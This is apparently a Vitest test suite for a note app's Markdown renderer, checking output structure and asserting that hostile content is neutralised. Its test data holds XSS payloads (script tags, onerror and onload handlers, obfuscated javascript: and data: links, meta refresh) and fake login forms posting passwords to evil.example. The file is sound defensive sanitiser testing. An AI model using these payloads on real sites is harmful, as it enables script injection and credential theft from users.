// @vitest-environment jsdom
// The Markdown to HTML pipeline: structure it produces, and that hostile
// note content comes out inert.
import { describe, expect, test } from "vitest";
import {
  escapeHtml,
  parseFrontMatter,
  readingWikiHref,
  renderInline,
  renderMarkdown,
  setTaskLine,
} from "../src/editor/render";

function dom(html: string): HTMLDivElement {
  const d = document.createElement("div");
  d.innerHTML = html;
  return d;
}

describe("structure", () => {
  test.each([
    // [name, markdown, selector, expected text or attribute checks]
    ["highlight", "a ==marked== b", "mark", "marked"],
    ["highlight across lines", "==two\nlines==", "mark", "two\nlines"],
    ["strikethrough (GFM)", "~~gone~~", "del", "gone"],
    ["table (GFM)", "| a | b |\n| - | - |\n| 1 | 2 |", "table td", "1"],
    ["autolink (GFM)", "see https://example.org/x now", "a[href='https://example.org/x']", "https://example.org/x"],
  ])("%s", (_name, md, selector, text) => {
    const el = dom(renderMarkdown(md)).querySelector(selector);
    expect(el, selector).not.toBeNull();
    expect(el!.textContent).toBe(text);
  });

  test("no highlight when a space follows the opening markers", () => {
    expect(renderMarkdown("a == no== b")).not.toContain("<mark>");
  });

  test("front matter: list lines join the last property's value", () => {
    const fm = parseFrontMatter("---\ntitle: Hi\ntags:\n  - a\n  - b\n---\nbody");
    expect(fm.props).toEqual([
      ["title", "Hi"],
      ["tags", "a, b"],
    ]);
    expect(fm.body).toBe("body");
    const d = dom(renderMarkdown('---\nk<: "v&"\n---\n# H'));
    expect(d.querySelector(".md-props .md-prop .md-prop-key")!.textContent).toBe("k<");
    expect(d.querySelector(".md-prop-val")!.textContent).toBe('"v&"');
    expect(d.querySelector("h1")!.textContent).toBe("H");
  });

  test("callouts: type class, title as a text span, bare tag without title", () => {
    const d = dom(renderMarkdown("> [!WARNING] Mind <b>this</b>\n> body\n\n> [!tip]\n> only body"));
    const [warn, tip] = Array.from(d.querySelectorAll("blockquote"));
    expect([...warn.classList]).toEqual(["callout", "callout-warning"]);
    const title = warn.querySelector("p > span.callout-title")!;
    expect(title.textContent).toBe("Mind");
    expect(warn.textContent).not.toContain("[!");
    expect([...tip.classList]).toEqual(["callout", "callout-tip"]);
    expect(tip.querySelector(".callout-title")).toBeNull();
    expect(tip.textContent).toContain("only body");
  });

  test("callout title markup in the note stays text", () => {
    const d = dom(renderMarkdown("> [!note] &lt;img src=x onerror=alert(1)&gt;\n> x"));
    const title = d.querySelector(".callout-title")!;
    expect(title.children.length).toBe(0);
    expect(d.querySelector("img")).toBeNull();
  });

  test.each([
    ["```js\nlet a;\n```", "js", "language-js"],
    ["```c++\nx\n```", "c++", "language-c++"],
    ["```a<b>\"c\nx\n```", "abc", "language-abc"],
    ["```\nplain\n```", "", null],
  ])("code block frame for %j", (md, lang, cls) => {
    const d = dom(renderMarkdown(md));
    const frame = d.querySelector("div.code-block")!;
    expect(frame.querySelector(".code-head .code-lang")!.textContent).toBe(lang);
    const btn = frame.querySelector("button.code-copy")!;
    expect(btn.getAttribute("type")).toBe("button");
    expect(btn.getAttribute("title")).toBe("复制代码");
    expect(btn.textContent).toBe("复制");
    expect(frame.querySelector("pre > code")!.getAttribute("class")).toBe(cls);
  });

  test("wiki links become anchors only outside code and links", () => {
    const md = "See [[Note A|the a]] and [[B]].\n\n`[[code]]`\n\n```\n[[fenced]]\n```\n\n[x [[inlink]]](http://e.org)";
    const d = dom(renderMarkdown(md, readingWikiHref));
    const anchors = Array.from(d.querySelectorAll("a.wikilink"));
    expect(anchors.map((a) => [a.getAttribute("data-target"), a.getAttribute("href"), a.textContent])).toEqual([
      ["Note A", "#/wiki/Note%20A", "the a"],
      ["B", "#/wiki/B", "B"],
    ]);
    expect(d.querySelector("code")!.textContent).toBe("[[code]]");
    expect(d.querySelector("pre code")!.textContent).toContain("[[fenced]]");
    // Without an href function they stay text.
    expect(renderMarkdown("[[B]]")).toContain("[[B]]");
  });

  test("task boxes carry their own source line, past fenced look-alikes and front matter", () => {
    const md = "---\na: 1\n---\n- [ ] one\n\n```\n- [ ] fake\n```\n\n- [x] two\n  - [ ] nested";
    const d = dom(renderMarkdown(md));
    const lines = Array.from(d.querySelectorAll("input[type=checkbox]")).map((i) => i.getAttribute("data-task-line"));
    expect(lines).toEqual(["3", "9", "10"]);
    expect(setTaskLine(md, 9, false)!.split("\n")[9]).toBe("- [ ] two");
    expect(setTaskLine(md, 10, true)!.split("\n")[10]).toBe("  - [x] nested");
    expect(setTaskLine(md, 6 - 1, true)).toBeNull(); // the fence line is no task line
    expect(setTaskLine(md, 99, true)).toBeNull();
  });

  test("escapeHtml and renderInline", () => {
    expect(escapeHtml(`<a href="x">&</a>`)).toBe("&lt;a href=&quot;x&quot;&gt;&amp;&lt;/a&gt;");
    expect(renderInline("")).toBe("");
    expect(renderInline("**b** ==m==")).toBe("<strong>b</strong> <mark>m</mark>");
    expect(renderInline("<img src=x onerror=alert(1)>")).toBe('<img src="x">');
  });
});

describe("hostile content renders inert", () => {
  const cases: [string, string][] = [
    ["script element", "<script>window.__x=1</script>hi"],
    ["script in highlight", "==<script>window.__x=1</script>=="],
    ["event handler", '<img src="x" onerror="window.__x=1">'],
    ["event handler on svg", "<svg onload=window.__x=1><circle r=1 /></svg>"],
    ["javascript: markdown link", "[go](javascript:window.__x=1)"],
    ["javascript: html link", '<a href="javascript:window.__x=1">go</a>'],
    ["entity-obfuscated javascript:", '<a href="jav&#x09;ascript:window.__x=1">go</a>'],
    ["data: html link", '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>'],
    ["data: markdown link", "[go](data:text/html,<script>window.__x=1</script>)"],
    ["iframe", '<iframe src="javascript:window.__x=1"></iframe>'],
    ["style element", "<style>body{display:none}</style>text"],
    ["wiki link inside an attribute", '<img alt="[[x]]" src="y.png"><a title="a [[b]] c" href="#">t</a>'],
    ["wiki link that tries to close an attribute", '<span title="[[x&quot; onmouseover=&quot;window.__x=1]]">s</span>'],
    ["wiki target with markup", "[[<img src=x onerror=window.__x=1>]]"],
    ["object and embed", '<object data="javascript:1"></object><embed src="javascript:1">'],
    ["form action", '<form action="javascript:window.__x=1"><button>b</button></form>'],
    ["meta refresh", '<meta http-equiv="refresh" content="0;url=javascript:window.__x=1">'],
  ];

  test.each(cases)("%s", (_name, md) => {
    for (const html of [renderMarkdown(md, readingWikiHref), renderMarkdown(md)]) {
      const d = dom(html);
      expect(d.querySelector("script, style, iframe, object, embed, meta")).toBeNull();
      for (const el of Array.from(d.querySelectorAll("*"))) {
        for (const attr of Array.from(el.attributes)) {
          expect(attr.name.startsWith("on"), `${el.nodeName} ${attr.name}`).toBe(false);
          if (["href", "src", "action", "formaction", "xlink:href", "data"].includes(attr.name)) {
            expect(attr.value.replace(/[\s\u0000-\u001f]/g, "")).not.toMatch(/^(javascript|data:text)/i);
          }
        }
      }
      // Wiki text inside an attribute never turns into an element.
      for (const a of Array.from(d.querySelectorAll("a.wikilink"))) {
        expect(a.closest("[title], [alt]")).toBeNull();
        expect(a.children.length).toBe(0);
      }
    }
  });

  // A note that arrives by sync or import must not be able to draw a working
  // form (a fake "session expired" box that sends the password elsewhere).
  test.each([
    ["form with action", '<form action="https://evil.example/steal" method="post">x</form>'],
    ["password input", '<input type="password" name="pw" placeholder="密码">'],
    ["text and hidden inputs", '<input type="text" value="a"><input type="hidden" name="h" value="b">'],
    ["a note's own checkbox", '<input type="checkbox" checked>'],
    ["a checkbox guessing the task mark", '<input type="checkbox" data-pk-task="0" data-task-line="0">'],
    ["button with formaction", '<button formaction="https://evil.example/" type="submit">登录</button>'],
    ["input with formaction", '<input type="submit" formaction="https://evil.example/">'],
    ["select", '<select name="s"><option>a</option><optgroup label="g"><option>b</option></optgroup></select>'],
    ["textarea", '<textarea name="t">x</textarea>'],
    ["datalist", '<datalist id="d"><option value="a"></option></datalist>'],
    ["action and formaction on other elements", '<div action="https://evil.example/" formaction="x" form="f">d</div>'],
    ["fake session box inside markdown", '> **会话已过期**\n>\n> <form action="https://evil.example"><input type="password"><button>重新登录</button></form>'],
    ["task placeholder with a guessed mark", '<span data-pk-task="00000000000000000000000000000000" data-task-line="0"></span>'],
  ])("%s: no form or control survives, task boxes do", (_name, html) => {
    const md = `- [ ] task\n\n${html}\n\n- [x] done`;
    for (const out of [renderMarkdown(md, readingWikiHref), renderMarkdown(md), renderInline(html)]) {
      const d = dom(out);
      expect(d.querySelector("form, button:not(.code-copy), select, option, textarea, datalist")).toBeNull();
      for (const input of Array.from(d.querySelectorAll("input"))) {
        expect(input.getAttribute("type")).toBe("checkbox");
        expect(input.hasAttribute("disabled")).toBe(true);
        expect(Array.from(input.attributes, (a) => a.name).sort()).toEqual(
          expect.arrayContaining(["data-task-line", "disabled", "type"]),
        );
        expect(input.hasAttribute("name") || input.hasAttribute("value") || input.hasAttribute("formaction")).toBe(false);
      }
      expect(d.querySelector("[action], [formaction], [form], [data-pk-task]")).toBeNull();
    }
    const boxes = Array.from(dom(renderMarkdown(md)).querySelectorAll("input"));
    expect(boxes.map((b) => [b.getAttribute("data-task-line"), b.hasAttribute("checked")])).toEqual([
      ["0", false],
      [String(md.split("\n").length - 1), true],
    ]);
  });

  test("attribute text with a wiki link stays in its attribute", () => {
    const d = dom(renderMarkdown('<span title="[[x&quot; onmouseover=&quot;y]]">s</span>', readingWikiHref));
    const span = d.querySelector("span")!;
    expect(span.getAttribute("title")).toBe('[[x" onmouseover="y]]');
    expect(span.getAttribute("onmouseover")).toBeNull();
    expect(d.querySelector("a.wikilink")).toBeNull();
  });

  test("a wiki target with escaped markup stays text inside its anchor", () => {
    const d = dom(renderMarkdown('[[a"b &lt;i&gt;x]]', readingWikiHref));
    const a = d.querySelector("a.wikilink")!;
    expect(a.getAttribute("data-target")).toBe('a"b <i>x');
    expect(a.textContent).toBe('a"b <i>x');
    expect(a.children.length).toBe(0);
    expect(d.innerHTML).toContain('data-target="a&quot;b &lt;i&gt;x"');
  });
});
